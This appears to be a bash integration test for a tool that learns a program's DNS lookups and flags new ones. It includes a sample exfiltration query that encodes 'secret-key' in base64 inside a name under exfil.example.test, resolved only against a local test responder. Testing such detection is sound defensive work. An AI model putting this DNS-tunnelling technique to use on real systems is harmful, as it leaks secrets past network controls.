#!/usr/bin/env bash
# The exfiltration case through glibc's real resolver and the built binary: learn --record-dns of
# a program that resolves one name against the test's DNS responder, then check runs of it. The
# same name passes; a secret encoded in the name is reviewed under the built-in policy (explain
# names the query and the connect by the name it was resolved from) and blocked under the policy
# of init --strict.
# usage: resolver-cli-test.sh VANTORQUILL DNS_RESPONDER FIXTURE_DIR   (exit 77: skipped)
set -euo pipefail
vq=$(realpath "$1") responder=$(realpath "$2") resolve="$(realpath "$3")/fixture_dns_getaddrinfo"
address=127.0.53.6  # its own address: the other resolver tests may run at the same time
work=$(mktemp -d)
mkfifo "$work/responder.in"
"$responder" "$address" < "$work/responder.in" > "$work/responder.out" &
exec 3> "$work/responder.in"  # the responder ends when this closes
trap 'exec 3>&-; wait; rm -rf "$work"' EXIT
for _ in $(seq 100); do
  [[ -s $work/responder.out ]] && [[ $(tail -c 1 "$work/responder.out" | od -An -c) == *'\n'* ]] &&
    break
  sleep 0.1
done
said=$(cat "$work/responder.out")
if [[ $said != ready ]]; then
  echo "SKIP: the DNS responder cannot serve $address:53 here: ${said:-it did not start}"
  exit 77
fi
cd "$work"
fail() { echo "FAIL: $*"; exit 1; }
run() {  # expected status, then the command
  local want=$1 status=0
  shift
  "$@" > out.txt 2> err.txt || status=$?
  [[ $status == "$want" ]] || fail "$* exited $status, not $want: $(cat out.txt err.txt)"
}

run 0 "$vq" learn --record-dns -- "$resolve" "$address" build.example.test.
run 0 "$vq" check --record-dns -- "$resolve" "$address" build.example.test.
secret=c2VjcmV0LWtleQ.exfil.example.test.
run 10 "$vq" check --record-dns --json-output verdict.json -- "$resolve" "$address" "$secret"
run 0 "$vq" explain verdict.json
for line in "REVIEW added dns_query A c2vjcmv0lwtleq.exfil.example.test by fixture_dns_getaddrinfo" \
  "REVIEW added dns_query AAAA c2vjcmv0lwtleq.exfil.example.test by fixture_dns_getaddrinfo" \
  "    before: build.example.test (127.0.0.77):443 by fixture_dns_getaddrinfo" \
  "    after:  c2vjcmv0lwtleq.exfil.example.test (127.0.0.77):443 by fixture_dns_getaddrinfo"; do
  grep -qF -- "$line" out.txt || fail "explain does not say '$line': $(cat out.txt)"
done
run 0 "$vq" init --strict --command "$resolve"
run 20 "$vq" check --record-dns --policy vantorquill-policy.json -- "$resolve" "$address" "$secret"
grep -q "^Block Added DnsQuery rules=block-added-dns-query$" out.txt ||
  fail "the strict policy does not block the query: $(cat out.txt)"
echo "PASS"
